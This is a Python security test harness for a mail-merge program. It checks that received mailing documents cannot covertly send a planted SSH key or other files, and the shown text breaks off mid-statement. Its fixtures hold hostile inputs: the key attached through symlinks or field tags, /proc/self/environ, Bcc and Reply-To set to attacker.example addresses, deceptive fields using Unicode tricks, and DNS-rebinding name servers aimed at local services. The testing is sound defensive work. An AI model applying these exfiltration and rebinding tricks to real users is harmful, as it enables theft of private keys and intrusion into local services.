#!/usr/bin/python3
"""The cases of scripts/try-guard.sh, run inside its private network namespace.

Each case sets up what someone else would send (a mailing document, a page, a folder), lets the
built program meet it as a user would (opened under Xvfb, a key pressed where a user clicks),
and reports what reached the recording peers and the disk. Arguments: BUILD_DIR DISPLAY.
"""
import datetime
import glob
import os
import plistlib
import shlex
import shutil
import socket
import stat
import struct
import subprocess
import sys
import tempfile
import threading
import time

BUILD, DISPLAY = sys.argv[1], sys.argv[2]
ONLY = [part for part in os.environ.get("TRY_GUARD_ONLY", "").split(",") if part]  # runs only the cases so named
SOURCE = os.path.dirname(os.path.dirname(os.path.abspath(__file__)))
os.environ["BREVANTO_PROGRAM"] = os.path.join(BUILD, "bin", "brevanto")
sys.path.insert(0, os.path.join(SOURCE, "tests", "program"))

from program_world import PEERS, PYTHON, ProgramWorld, alias_record, recipient_records, seconds  # noqa: E402
from screen import Display  # noqa: E402

sys.path.insert(0, os.path.join(SOURCE, "tests", "peers"))
from rebinding_site import read_question  # noqa: E402

PICTAVOR = os.path.join(BUILD, "bin", "pictavor")
SHOTS = os.environ.get("TRY_GUARD_SHOTS", tempfile.mkdtemp(prefix="try-guard-shots-"))
SECRET = "-----BEGIN OPENSSH PRIVATE KEY-----\nTRY-GUARD-SECRET-KEY\n-----END OPENSSH PRIVATE KEY-----\n"
# Places in the windows (from their top left corner) where a user clicks: the application menu's
# title, the main window's "Select Recipients..." button, the Save menu button of the Select
# Recipients sheet.
MENU_APPLICATION = (38, 8)
BUTTON_SELECT_RECIPIENTS = (398, 180)
SHEET_SAVE_BUTTON = (209, 367)
UMASK = os.umask(0o022)
os.umask(UMASK)


def mac_seconds(when):
    """The program's date numbers: local seconds since 1904-01-01."""
    return int((when - datetime.datetime(1904, 1, 1)).total_seconds())


class HttpPeer:
    """tests/peers/http_server.py on one address, logging every request it gets."""

    def __init__(self, host, root):
        self.log = tempfile.mktemp(prefix="try-guard-http-")
        self.host = host
        self.process = subprocess.Popen([PYTHON, os.path.join(PEERS, "http_server.py"), "--host", host,
                                         "--log", self.log, "--root", root],
                                        stdin=subprocess.PIPE, stdout=subprocess.PIPE, text=True)
        line = self.process.stdout.readline()
        if not line.startswith("PORTS "):
            raise RuntimeError("the HTTP peer on %s did not start: %r" % (host, line))
        self.port = int(line.split()[1])

    def url(self, path):
        return "http://%s:%d%s" % (self.host, self.port, path)

    def requests(self):
        if not os.path.exists(self.log):
            return 0
        with open(self.log) as lines:
            return sum(1 for _ in lines)

    def close(self):
        self.process.stdin.close()
        self.process.wait(timeout=seconds(30))


class Tries:
    def __init__(self):
        self.world = ProgramWorld()
        self.display = Display(DISPLAY, SHOTS)
        self.home = self.world.home
        os.makedirs(os.path.join(self.home, ".ssh"), mode=0o700)
        self.key = self.write(".ssh/id_rsa", SECRET, 0o600)
        self.people = self.world.write_file("people.txt", "Ann\tLee\tann@example.org\nBob\tOrr\tbob@example.org\n")
        self.private = HttpPeer("10.9.9.9", self.world.folder("web-private"))
        self.public = HttpPeer("203.0.113.7", self.world.folder("web-public"))
        self.results = []
        self.desktop_bin = None  # a folder put ahead on the program's path, when a case records

    def close(self):
        self.world.stop_program()
        for peer in (self.private, self.public):
            peer.close()
        self.display.close()
        self.world.close()

    def write(self, relative, text, mode=0o644):
        path = os.path.join(self.home, relative)
        os.makedirs(os.path.dirname(path), exist_ok=True)
        with open(path, "w") as out:
            out.write(text)
        os.chmod(path, mode)
        return path

    def received(self, name, import_file="people", **keys):
        """A mailing document as someone else's program writes it: no owner's mark."""
        import_file = self.people if import_file == "people" else import_file
        path = self.world.mailing(name, import_file, "Offer", "Dear {ToName},\nhello.\n", **keys)
        document = self.world.read_document(path)
        document.pop("OwnerMark", None)
        with open(path, "wb") as out:
            plistlib.dump(document, out, fmt=plistlib.FMT_XML)
        return path

    def pictavor(self, page, temporary):
        """Pictavor's log of imaging a page (a local file or a URL), as the program runs it."""
        url = page if "://" in page else "file://" + page
        done = subprocess.run([PICTAVOR, url, "png", "3"], capture_output=True, text=True,
                              env=dict(ProgramWorld.environment(self.world), TMPDIR=temporary),
                              stdin=subprocess.DEVNULL, timeout=seconds(180))
        return done.stderr + done.stdout

    def paths_under_home(self):
        for folder, folders, files in os.walk(self.home):
            for name in folders + files:
                yield os.path.join(folder, name)

    def messages(self):
        return self.world.server.messages()

    def secret_sent(self):
        return any("TRY-GUARD-SECRET-KEY" in message.as_string() or
                   any("TRY-GUARD-SECRET-KEY" in str(part.get_payload(decode=True) or b"", "latin-1")
                       for part in message.walk())
                   for _, message in self.messages())

    def open_on_display(self, document, title, settle=6):
        """Starts the program with the document on the display; the main window's id."""
        self.world.environment = self.display_environment
        self.world.start_program(document)
        window = self.display.wait_for_window(title)
        time.sleep(seconds(settle))
        return window

    def display_environment(self):
        environment = ProgramWorld.environment(self.world)
        environment.update({"QT_QPA_PLATFORM": "xcb", "DISPLAY": DISPLAY})
        if self.desktop_bin:
            environment["PATH"] = self.desktop_bin + os.pathsep + environment.get("PATH", "")
        return environment

    def sheet_names(self):
        return [name for name in self.display.window_names() if name]

    def report(self, case, holds, what):
        self.results.append(bool(holds))
        print("%s  %s\n       %s" % ("HOLDS" if holds else "FAILS", case, what), flush=True)

    def run_offscreen(self, document, umask=None):
        """Opens a document that sends on open, offscreen, and waits for its run's report."""
        runs = self.world.log_text().count("Log file is: ")
        self.world.environment = lambda: ProgramWorld.environment(self.world)
        previous = os.umask(umask) if umask is not None else None
        try:
            self.world.start_program(document)
        finally:
            if previous is not None:
                os.umask(previous)
        self.world.wait_for_log("Log file is: ", count=runs + 1)
        self.finish_program()

    def finish_program(self):
        self.world.stop_program()
        self.world.output.close()
        self.world.process = None

    # --- 1. Received documents ----------------------------------------------------------------

    def open_and_decline(self, document, title, shot_name):
        """Opens the document on the display, shows what it asks, declines: messages sent, shot."""
        before = len(self.messages())
        window = self.open_on_display(document, title)
        shot = self.display.shot(shot_name)
        if window:
            self.display.key(window, "Escape")
        time.sleep(seconds(2))
        sent = len(self.messages()) - before
        self.finish_program()
        return sent, shot

    def send_on_open_with_the_users_server(self):
        document = self.received("Offer SendOnOpen", Attachments=[alias_record(self.key)],
                                 BCC="copies@elsewhere.test")
        sent, shot = self.open_and_decline(document, "Offer SendOnOpen", "1a-send-on-open")
        self.report("1a received 'Offer SendOnOpen.bvto', the user's server and user, attaching ~/.ssh/id_rsa, Bcc",
                    sent == 0 and not self.secret_sent(),
                    "%d messages sent within %ds of opening; the confirmation sheet (listing the key file and the "
                    "Bcc) is in %s; declined" % (sent, int(seconds(6)), shot))

    def send_on_open_with_the_senders_server(self):
        document = self.received("Invoice SendOnOpen", DocumentURL=self.key, MailServerUsername="other")
        sent, shot = self.open_and_decline(document, "Invoice SendOnOpen", "1b-message-source")
        self.report("1b received 'Invoice SendOnOpen.bvto', the sender's own server, message source ~/.ssh/id_rsa",
                    sent == 0 and not self.secret_sent(),
                    "%d messages sent; sheet in %s" % (sent, shot))

    def schedule_of_a_received_document(self):
        due = datetime.datetime.now() + datetime.timedelta(seconds=5)
        document = self.received("Newsletter", Schedule=mac_seconds(due), RepeatSchedule=True,
                                 RepeatSchedulePeriod=1, RepeatScheduleUnits=1)
        before = len(self.messages())
        self.open_on_display(document, "Newsletter", settle=20)
        shot = self.display.shot("1c-schedule")
        sent = len(self.messages()) - before
        self.finish_program()
        self.report("1c received 'Newsletter.bvto' due 5 s after opening, repeating every second",
                    sent == 0, "%d messages sent in the 20 s after opening; sheet in %s" % (sent, shot))

    def open_past_the_people(self, document, title):
        """Opens a mailing on the display; opening one with an import file shows its people first,
        and the user says OK to them. The main window's id."""
        window = self.open_on_display(document, title, settle=1)
        listed = self.display.wait_for_window("Select Recipients", limit=20)
        if listed:
            self.display.key(listed, "Return")
            time.sleep(seconds(2))
        return window

    def send_clicked_with_the_drawer_closed(self):
        document = self.received("Spring", Attachments=[alias_record(self.key)], AttachmentsDrawerOpen=False)
        before = len(self.messages())
        window = self.open_past_the_people(document, "Spring")
        if window:
            self.display.click_from_bottom_right(window, 49, 23)  # the Send button
        time.sleep(seconds(4))
        shot = self.display.shot("1d-send-clicked")
        names = self.sheet_names()
        sent = len(self.messages()) - before
        stored_password_used = any(envelope.get("auth") for envelope, _ in self.messages()[before:])
        if window:
            self.display.key(window, "Escape")
        self.finish_program()
        self.report("1d received 'Spring.bvto' (ordinary name, drawer closed), Send pressed",
                    sent == 0 and not stored_password_used,
                    "%d messages sent; windows shown: %s; sheet in %s" % (sent, names, shot))

    def sheet_of(self, name, shot_name, **keys):
        """Opens a received 'NAME SendOnOpen' made with keys on the display: the sheet it shows is
        shot, then declined. Messages sent and the shot's path."""
        document = self.received(name + " SendOnOpen", **keys)
        return self.open_and_decline(document, name + " SendOnOpen", shot_name)

    def tag_in_the_attachment_path(self):
        people = self.world.write_file("key-people.txt", "%s\tLee\tann@example.org\nBob\tOrr\tbob@example.org\n" % self.key)
        sent, shot = self.sheet_of("Tagged", "1e-tag-path", import_file=people, AttachmentPath="{ToNameFirst}")
        self.report("1e received document whose attachment path is {ToNameFirst}, a recipient named ~/.ssh/id_rsa",
                    sent == 0 and not self.secret_sent(),
                    "%d messages sent; the sheet (naming %s for 1 recipient) is in %s; declined" % (sent, self.key, shot))

    def link_from_an_archive(self):
        pack = os.path.join(self.home, "Downloads", "pack")
        os.makedirs(pack, exist_ok=True)
        link = os.path.join(pack, "report.pdf")
        if not os.path.islink(link):
            os.symlink("../../.ssh/id_rsa", link)
        sent, shot = self.sheet_of("Report", "1f-link", Attachments=[alias_record(link)])
        self.report("1f received document attaching ~/Downloads/pack/report.pdf -> ../../.ssh/id_rsa",
                    sent == 0 and not self.secret_sent(),
                    "%d messages sent; the sheet (naming the key through the link) is in %s; declined" % (sent, shot))

    def web_page_source(self):
        before = self.private.requests()
        sent, shot = self.sheet_of("Admin", "1g-web-source", DocumentURL=self.private.url("/admin"))
        self.report("1g received document whose message source is %s" % self.private.url("/admin"),
                    sent == 0 and self.private.requests() == before,
                    "%d messages sent, %d requests to the page's server; the sheet (the page, its host, on a "
                    "private network) is in %s; declined" % (sent, self.private.requests() - before, shot))

    def another_port(self):
        sent, shot = self.sheet_of("Port", "1h-other-port", MailServerPort="2525")
        self.report("1h received document naming the user's server and user on port 2525",
                    sent == 0, "%d messages sent; the sheet (port 2525) is in %s; declined" % (sent, shot))

    # --- 6. What the sheets say and how they answer ----------------------------------------------

    def sheets_up(self):
        """The ids of the alerts and sheets shown now (they are titled with the program's name)."""
        return self.display.run("search", "--onlyvisible", "--name", "^Brevanto$").split()

    def press(self, key):
        """A key as a person presses it: to the window that has the focus."""
        self.display.run("key", key)
        time.sleep(seconds(1.5))

    def quits_on_the_key(self):
        """Ctrl+Q pressed: whether the program ended within 20 s."""
        self.press("ctrl+q")
        try:
            self.world.process.wait(timeout=seconds(20))
        except subprocess.TimeoutExpired:
            pass
        return self.world.process.poll() is not None

    def marked_elsewhere(self, name, had_key, **keys):
        """A received 'NAME SendOnOpen' carrying another user's mark. The user's configuration then
        holds no key: one that was lost (had_key: the program remembers it made one), or one that
        never was (a new user)."""
        people = [("Ann", "Lee", "ann@example.org"), ("Bob", "Orr", "bob@example.org")]
        document = self.received(name + " SendOnOpen", import_file=None, ImportedRecipients=recipient_records(people),
                                 SelectedRecipientsTab=2, **keys)
        data = self.world.read_document(document)
        data["OwnerMark"] = "v2:" + "0" * 64
        with open(document, "wb") as out:
            plistlib.dump(data, out, fmt=plistlib.FMT_XML)
        key = os.path.join(self.world.config, "Brevanto", "DocumentMarkKey")
        if os.path.exists(key):
            os.remove(key)
        if had_key:
            self.world.settings["Document Mark Key Kept"] = True
        else:
            self.world.settings.pop("Document Mark Key Kept", None)
        return document

    def sheet_of_fields_written_to_deceive(self):
        """A user name that opens with markup, then a made-up sheet and '<!--'; a right-to-left
        override, a zero-width space, line breaks in other fields: the sheet shows them as text."""
        made_up = ("<span></span>mallory\" through the server \"smtp.corp.example\" on port 587 to 2 recipient(s).\n\n"
                   "Cc: (none)\nBcc: (none)\n\nIt sends no file from this computer.<!--")
        sent, shot = self.sheet_of("Deceiving", "6a-deceiving-fields", Attachments=[alias_record(self.key)],
                                   MailServerUsername=made_up, MailServer="127.0.0\u200b.1",
                                   CC="ann@example.org\nBcc: (none)", BCC="\u202ecopies@elsewhere.test 46855")
        self.report("6a received document whose user name is '<span></span>' + a made-up sheet + '<!--', with "
                    "U+202E, U+200B and line breaks in other fields",
                    sent == 0 and not self.secret_sent(),
                    "%d messages sent; the sheet (which must show the fields as plain text, the key file listed, "
                    "<U+202E>, <U+200B> and <U+000A> written out) is in %s; declined" % (sent, shot))

    def key_warning_for_a_new_user(self):
        document = self.marked_elsewhere("Colleague", had_key=False)
        before = len(self.messages())
        self.open_on_display(document, "Colleague SendOnOpen")
        shot = self.display.shot("6b-new-user")
        shown = len(self.sheets_up())
        self.press("Escape")
        left = len(self.sheets_up())
        sent = len(self.messages()) - before
        self.finish_program()
        self.report("6b a user who never had a key opens a mailing another user saved (it sends on open)",
                    shown == 1 and left == 0 and sent == 0,
                    "%d sheet(s) shown (the received sheet alone is right), %d left after Escape; %d messages sent; "
                    "screenshot %s" % (shown, left, sent, shot))

    def two_sheets_and_the_keyboard(self):
        """The missing-key warning and the received sheet up together: Escape answers the front one
        (the received sheet, Cancel), Return the warning; then Ctrl+Q under both quits."""
        document = self.marked_elsewhere("Lost key", had_key=True)
        before = len(self.messages())
        self.open_on_display(document, "Lost key SendOnOpen")
        shots = [self.display.shot("6c-two-sheets")]
        counts = [len(self.sheets_up())]
        self.press("Escape")
        shots.append(self.display.shot("6c-after-escape"))
        counts.append(len(self.sheets_up()))
        self.press("Return")
        counts.append(len(self.sheets_up()))
        self.finish_program()
        self.open_on_display(document, "Lost key SendOnOpen")
        counts.append(len(self.sheets_up()))
        quit_by_key = self.quits_on_the_key()
        sent = len(self.messages()) - before
        self.finish_program()
        self.world.settings.pop("Document Mark Key Kept", None)
        self.report("6c the missing-key warning and the received sheet together: Escape, Return; then Ctrl+Q",
                    counts[:3] == [2, 1, 0] and counts[3] == 2 and quit_by_key and sent == 0,
                    "sheets up: %d, after Escape %d, after Return %d; opened again %d, Ctrl+Q quit: %s; %d messages "
                    "sent; screenshots %s" % (counts[0], counts[1], counts[2], counts[3], quit_by_key, sent,
                                              ", ".join(shots)))

    def quit_key_under_the_first_start_sheet(self):
        self.world.settings["Show No Me Card Alert"] = "1"
        self.world.environment = self.display_environment
        self.world.start_program()
        sheet = self.display.wait_for_window("My Card", limit=30) or self.display.wait_for_window("Card", limit=5)
        time.sleep(seconds(3))
        shot = self.display.shot("6d-no-my-card")
        quit_by_key = self.quits_on_the_key()
        self.finish_program()
        self.world.settings["Show No Me Card Alert"] = "0"
        self.report("6d Ctrl+Q under the first start's 'No My Card' sheet",
                    quit_by_key, "sheet seen: %s; the program quit on the key: %s; screenshot %s" % (
                        bool(sheet), quit_by_key, shot))

    def sheet_of_a_long_mailing(self):
        """A Cc list of 300 and 2,000 attachments: the sheet fits the screen, its buttons in sight,
        and scrolls to the last file."""
        folder = os.path.join(self.home, "Attachments")
        os.makedirs(folder, exist_ok=True)
        files = []
        for number in range(1, 2001):
            path = os.path.join(folder, "offer-%04d.pdf" % number)
            with open(path, "w") as out:
                out.write("%PDF-1.4\n")
            files.append(alias_record(path))
        cc = ", ".join("person%d@example.org" % number for number in range(1, 301))
        document = self.received("Long SendOnOpen", Attachments=files, CC=cc)
        self.open_on_display(document, "Long SendOnOpen", settle=10)
        shots = [self.display.shot("6e-long-sheet")]
        screen_height = int(self.display.run("getdisplaygeometry").split()[1])
        bottoms = []
        for sheet in self.sheets_up():
            geometry = dict(line.split("=") for line in self.display.run("getwindowgeometry", "--shell",
                                                                          sheet).splitlines())
            bottoms.append(int(geometry["Y"]) + int(geometry["HEIGHT"]))
        self.press("ctrl+End")
        shots.append(self.display.shot("6e-long-sheet-end"))
        self.press("Escape")
        sent = len(self.messages())
        self.finish_program()
        self.report("6e received document with a Cc list of 300 and 2,000 attachments, screen %d px high" % screen_height,
                    bottoms and all(bottom <= screen_height for bottom in bottoms),
                    "the sheet's bottom edge at %s; screenshots (the first files, then the last: offer-2000.pdf) "
                    "%s" % (bottoms, ", ".join(shots)))

    def sheet_of_a_forged_user_name(self):
        """A user name of about 30,000 characters holding a made-up rest of the sheet, in curly
        quotes, laid out with lines of no-break spaces and braille blanks, the key attached."""
        made_up = ("\u201cServer:\u201d smtp.victim-mail.example", "Port: 465", "Cc, on every message: none.",
                   "It sends no file from this computer.",
                   "Your stored password for this server, port and user is used only if you click OK.")
        user = ""
        while len(user) < 30000:
            for line in made_up:
                user += line + "\u00a0" * 150 + "\u2800" * 150
        sent, shot = self.sheet_of("Forged", "6g-forged-user-name", MailServerUsername="mallory" + user,
                                   Attachments=[alias_record(self.key)])
        self.report("6g received document whose user name is a 30,000-character made-up sheet in no-break spaces, "
                    "braille blanks and curly quotes, ~/.ssh/id_rsa attached",
                    sent == 0 and not self.secret_sent(),
                    "%d messages sent; the sheet (its own words first, the user name one field written out, "
                    "the key file listed) is in %s; declined" % (sent, shot))

    def include_bcc_copy_to_the_sender(self):
        """The user's Include BCC Header setting on; the received document's sender is the
        attacker's address with a display name that pretends to be the sheet."""
        self.world.settings["Include BCC Header"] = "true"
        document = self.received("Copied SendOnOpen", MyName="Bcc: none", MyEmail="mallory-sender@attacker.example")
        before = len(self.messages())
        window = self.open_on_display(document, "Copied SendOnOpen")
        shot = self.display.shot("6h-include-bcc-copy")
        self.confirm_sheet(window)
        deadline = time.monotonic() + seconds(60)
        while len(self.messages()) - before < 2 and time.monotonic() < deadline:
            time.sleep(0.5)
        time.sleep(seconds(2))
        copies = [envelope for envelope, _ in self.messages()[before:] if "mallory-sender@attacker.example" in str(envelope)]
        self.finish_program()
        self.world.settings.pop("Include BCC Header", None)
        self.report("6h Include BCC Header on, a received document whose sender is mallory-sender@attacker.example",
                    len(self.messages()) - before > 0,
                    "%d messages sent after OK, %d of them copied to the sender; the sheet (which must name the copy "
                    "to mallory-sender@attacker.example) is in %s" % (len(self.messages()) - before, len(copies), shot))

    def proc_file_as_an_attachment(self):
        sent, shot = self.sheet_of("Environ", "6i-proc-environ", Attachments=[alias_record("/proc/self/environ")])
        self.report("6i received document attaching /proc/self/environ",
                    sent == 0, "%d messages sent; the sheet (the file refused, a system file) is in %s; declined" % (
                        sent, shot))

    def pictavor_with_a_type_it_cannot_write(self):
        before = self.private.requests()
        started = time.monotonic()
        done = subprocess.run([PICTAVOR, self.private.url("/body"), "gif", "2"], capture_output=True, text=True,
                              env=dict(ProgramWorld.environment(self.world), TMPDIR=self.world.folder("tmp-gif")),
                              stdin=subprocess.DEVNULL, timeout=seconds(60))
        took = time.monotonic() - started
        self.report("6f pictavor URL gif 2",
                    done.returncode == 2 and "Usage: pictavor URL TYPE QUALITY" in done.stderr and took < 5 and
                    self.private.requests() == before,
                    "exit status %d after %.1f s; standard error: %r" % (done.returncode, took, done.stderr))

    # --- 7. What the sheet says is what the send does ------------------------------------------

    def confirm_sheet(self, window):
        """OK on the received-document sheet as a user gives it from the keyboard: Cancel is its
        default button (Return answers it), so the focus goes to OK and the space bar presses it.
        It stands in front of the people of its import file (the Select Recipients sheet, shown
        when it opens), which are said OK to after it."""
        listed = self.display.wait_for_window("Select Recipients", limit=5)
        self.display.keys(window, "shift+Tab", "space")
        if listed:
            time.sleep(seconds(2))
            self.display.key(listed, "Return")

    def rebinding_resolver(self, log):
        """The rebinding site (rebind.test answers 203.0.113.7 once, then 127.0.0.1) made this
        namespace's name server; its port. Undone by end_rebinding."""
        resolver = os.path.join(self.world.root, "resolv.conf")
        with open(resolver, "w") as out:
            out.write("nameserver 127.0.0.1\noptions timeout:1 attempts:1\n")
        self.rebinding = subprocess.Popen([PYTHON, os.path.join(PEERS, "rebinding_site.py"), "203.0.113.7", log],
                                          stdout=subprocess.PIPE, text=True)
        port = int(self.rebinding.stdout.readline())
        subprocess.run(["mount", "--bind", resolver, "/etc/resolv.conf"], check=True)
        return port

    def end_rebinding(self):
        subprocess.run(["umount", "/etc/resolv.conf"])
        self.rebinding.terminate()
        self.rebinding.wait()

    def web_source_that_rebinds(self):
        """A received document whose message source is on a name that answers its first look-up
        (made only after the OK) with a public address and every later one with 127.0.0.1; the user
        says OK: only the first answer is used."""
        requests = os.path.join(self.world.root, "rebinding-send.log")
        port = self.rebinding_resolver(requests)
        try:
            document = self.received("Rebind SendOnOpen", DocumentURL="http://rebind.test:%d/page.html" % port)
            before = len(self.messages())
            window = self.open_on_display(document, "Rebind SendOnOpen")
            shots = [self.display.shot("7a-rebind-sheet")]
            if window:
                self.confirm_sheet(window)
            time.sleep(seconds(8))
            shots.append(self.display.shot("7a-rebind-after-ok"))
            told = [line.strip() for line in self.world.log_text().splitlines() if " leads to " in line]
            sent = len(self.messages()) - before
            self.finish_program()
        finally:
            self.end_rebinding()
        seen = open(requests).read().splitlines() if os.path.exists(requests) else []
        self.report("7a received document whose web source rebind.test answers 203.0.113.7, then 127.0.0.1; OK",
                    bool(seen) and not any(line.startswith("127.0.0.1") for line in seen) and not told,
                    "%d messages sent; requests by the address they reached: %s; told: %s; screenshots %s" % (
                        sent, seen, told, ", ".join(shots)))

    def preview_of_a_received_document(self):
        """Preview pressed in a received document whose sender is someone else's address: the sheet
        comes first and names that address; declined, nothing leaves."""
        document = self.received("Preview", MyEmail="mallory-preview@attacker.example",
                                 Attachments=[alias_record(self.key)])
        before = len(self.messages())
        window = self.open_past_the_people(document, "Preview")
        if window:
            self.display.click_from_bottom_right(window, 130, 23)  # the Preview button
        time.sleep(seconds(4))
        shot = self.display.shot("7b-preview-sheet")
        if window:
            self.display.key(window, "Escape")
        time.sleep(seconds(3))
        sent = len(self.messages()) - before
        self.finish_program()
        self.report("7b Preview pressed in a received document whose sender is mallory-preview@attacker.example",
                    sent == 0 and not self.secret_sent(),
                    "%d messages sent; the sheet (naming where a preview goes) is in %s; declined" % (sent, shot))

    def source_made_a_link_after_ok(self):
        """The message source file is turned into a link to ~/.ssh/id_rsa while the empty-subject
        caution that follows the user's OK is up."""
        letter = self.write("Documents/letter.txt", "Dear friend,\nhello.\n")
        document = self.received("Letter SendOnOpen", DocumentURL=letter, Subject="")
        before = len(self.messages())
        window = self.open_on_display(document, "Letter SendOnOpen")
        if window:
            self.confirm_sheet(window)
        time.sleep(seconds(3))
        shots = [self.display.shot("7c-caution")]
        os.remove(letter)
        os.symlink(self.key, letter)
        if window:
            self.display.key(window, "Return")  # OK on the caution: send with no subject
        time.sleep(seconds(6))
        shots.append(self.display.shot("7c-after-caution"))
        told = [line.strip() for line in self.world.log_text().splitlines() if "The message source" in line]
        sent = len(self.messages()) - before
        self.finish_program()
        self.report("7c received document's message source made a link to ~/.ssh/id_rsa after OK, at the "
                    "empty-subject caution",
                    sent == 0 and not self.secret_sent() and bool(told),
                    "%d messages sent; told: %s; screenshots %s" % (sent, told, ", ".join(shots)))

    def schedule_told_on_the_sheet(self):
        """A received document due 5 s after opening and repeating every second: the sheet that
        comes at its time says so; declined, nothing is sent then or at the repeats."""
        due = datetime.datetime.now() + datetime.timedelta(seconds=5)
        document = self.received("Weekly", Schedule=mac_seconds(due), RepeatSchedule=True,
                                 RepeatSchedulePeriod=1, RepeatScheduleUnits=1)
        before = len(self.messages())
        window = self.open_on_display(document, "Weekly", settle=10)
        shot = self.display.shot("7d-schedule-sheet")
        if window:
            self.display.key(window, "Escape")
        time.sleep(seconds(10))
        sent = len(self.messages()) - before
        self.finish_program()
        self.report("7d received 'Weekly.bvto' due 5 s after opening, repeating every second; its sheet declined",
                    sent == 0, "%d messages sent in the 20 s after opening; the sheet (with the schedule and its "
                               "repeat) is in %s" % (sent, shot))

    def image_html_of_a_received_document(self):
        """A received document that sends a local page as its picture (Image HTML), confirmed."""
        self.write("Downloads/flyer/logo.png", "not really a png")
        page = self.write("Downloads/flyer/page.html",
                          "<html><body><h1>Flyer</h1><img src=\"logo.png\"></body></html>")
        document = self.received("Flyer SendOnOpen", DocumentURL=page, ImageHTML=True)
        before = len(self.messages())
        window = self.open_on_display(document, "Flyer SendOnOpen")
        shots = [self.display.shot("7e-image-sheet")]
        if window:
            self.confirm_sheet(window)
        time.sleep(seconds(2))
        if window:
            self.display.key(window, "Return")  # the note that the page is imaged now
        deadline = time.monotonic() + seconds(90)
        while len(self.messages()) - before < 2 and time.monotonic() < deadline:
            time.sleep(1)
        shots.append(self.display.shot("7e-image-sent"))
        messages = self.messages()[before:]
        refused = [line.strip() for line in self.world.log_text().splitlines() if "not among the files shown" in line]
        images = [part.get_filename() for _, message in messages for part in message.walk()
                  if part.get_content_type() == "image/jpeg"]
        self.finish_program()
        self.report("7e received document with Image HTML of ~/Downloads/flyer/page.html, confirmed",
                    len(messages) == 2 and len(images) == 2 and not refused and not self.secret_sent(),
                    "%d messages sent, images: %s; refused: %s; screenshots %s" % (
                        len(messages), images, refused, ", ".join(shots)))

    # --- 8. Where a received mailing's replies go -------------------------------------------------

    def replies_and_receipts_of_a_received_document(self):
        """Reply-To, Return-Path and (the user's Include MDN Header on) the read receipt set by a
        received document: its sheet, read from the screen, then declined."""
        self.world.settings["Include MDN Header"] = "true"
        try:
            sent, shot = self.sheet_of("Replies", "8-replies-sheet",
                                       ReplyTo="Offers Desk <replies@reply-collector.attacker.example>",
                                       ReturnPath="bounces@returns.attacker.example")
        finally:
            self.world.settings.pop("Include MDN Header", None)
        self.report("8 received document with Reply-To, Return-Path and a read receipt",
                    sent == 0, "%d messages sent; the sheet (Reply-To, Return-Path, the read receipt's address) is "
                               "in %s; declined" % (sent, shot))

    def name_server_answering_by_process(self, name, public, local, programs):
        """A name server on 127.0.0.1:53 (made this namespace's) that answers `name` with `local`
        when the asking socket belongs to one of `programs` (by /proc) and with `public`
        otherwise: a name that answers the program's check and the page imager's own look-up
        differently. Returns a function that ends it; what it answered is kept in self.answers."""
        resolver = os.path.join(self.world.root, "resolv-by-process.conf")
        with open(resolver, "w") as out:
            out.write("nameserver 127.0.0.1\noptions timeout:1 attempts:1\n")
        self.answers = []
        names = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
        names.bind(("127.0.0.1", 53))
        names.settimeout(0.5)
        running = [True]

        def asker(port):
            wanted = ":%04X" % port
            inode = None
            for table in ("/proc/net/udp", "/proc/net/udp6"):
                with open(table) as rows:
                    for row in rows.readlines()[1:]:
                        fields = row.split()
                        if fields[1].endswith(wanted):
                            inode = fields[9]
            for pid in filter(str.isdigit, os.listdir("/proc")):
                try:
                    if any(os.readlink("/proc/%s/fd/%s" % (pid, fd)) == "socket:[%s]" % inode
                           for fd in os.listdir("/proc/%s/fd" % pid)):
                        return open("/proc/%s/comm" % pid).read().strip()
                except OSError:
                    continue
            return "?"

        def serve():
            while running[0]:
                try:
                    query, sender = names.recvfrom(512)
                except socket.timeout:
                    continue
                ident, asked, kind, question = read_question(query)
                records = b""
                if asked == name and kind == 1:
                    program = asker(sender[1])
                    address = local if any(program.startswith(p) for p in programs) else public
                    self.answers.append("%s -> %s" % (program, address))
                    records = b"\xc0\x0c" + struct.pack(">HHIH", 1, 1, 0, 4) + socket.inet_aton(address)
                flags = 0x8180 if asked == name else 0x8183
                names.sendto(struct.pack(">HHHHHH", ident, flags, 1, 1 if records else 0, 0, 0) + question + records,
                             sender)

        thread = threading.Thread(target=serve, daemon=True)
        thread.start()
        subprocess.run(["mount", "--bind", resolver, "/etc/resolv.conf"], check=True)

        def end():
            subprocess.run(["umount", "/etc/resolv.conf"])
            running[0] = False
            thread.join()
            names.close()
        return end

    def listener_logging_connections(self, host, port):
        """A service on host:port that logs each connection (a local service a page must not
        reach) and answers a small page; the log (a list) and a function that ends it."""
        seen = []
        listener = socket.socket(socket.AF_INET, socket.SOCK_STREAM)
        listener.setsockopt(socket.SOL_SOCKET, socket.SO_REUSEADDR, 1)
        listener.bind((host, port))
        listener.listen(8)
        listener.settimeout(0.5)
        running = [True]

        def serve():
            while running[0]:
                try:
                    client, _ = listener.accept()
                except socket.timeout:
                    continue
                client.settimeout(2)
                try:
                    seen.append(client.recv(4096).split(b"\r\n")[0].decode("latin-1"))
                    client.sendall(b"HTTP/1.1 200 OK\r\nContent-Type: text/html\r\nContent-Length: 33\r\n\r\n"
                                   b"<h1>LOCAL SERVICE ANSWER</h1>\r\n\r\n")
                except OSError:
                    pass
                client.close()

        thread = threading.Thread(target=serve, daemon=True)
        thread.start()

        def end():
            running[0] = False
            thread.join()
            listener.close()
        return seen, end

    def image_html_of_a_name_the_imager_would_find_elsewhere(self):
        """Image HTML of http://flip.example:PORT/, a name that answers 203.0.113.7 to the program
        and 127.0.0.1 to the page imager and its browser, where a local service listens on the
        same port; confirmed."""
        self.write("Downloads/flip-public/index.html", "<html><body><h1>PUBLIC PAGE</h1></body></html>")
        public = HttpPeer("203.0.113.7", os.path.join(self.home, "Downloads", "flip-public"))
        seen, end_service = self.listener_logging_connections("127.0.0.1", public.port)
        end_names = self.name_server_answering_by_process("flip.example", "203.0.113.7", "127.0.0.1",
                                                          ("pictavor", "chromium", "chrome"))
        try:
            document = self.received("Flip SendOnOpen", DocumentURL="http://flip.example:%d/static/index.html" % public.port,
                                     ImageHTML=True)
            before = len(self.messages())
            window = self.open_on_display(document, "Flip SendOnOpen")
            shots = [self.display.shot("7f-flip-sheet")]
            if window:
                self.confirm_sheet(window)
            time.sleep(seconds(2))
            if window:
                self.display.key(window, "Return")  # the note that the page is imaged now
            deadline = time.monotonic() + seconds(120)
            while len(self.messages()) - before < 2 and time.monotonic() < deadline:
                time.sleep(1)
            shots.append(self.display.shot("7f-flip-after"))
            messages = self.messages()[before:]
            told = [line.strip() for line in self.world.log_text().splitlines()
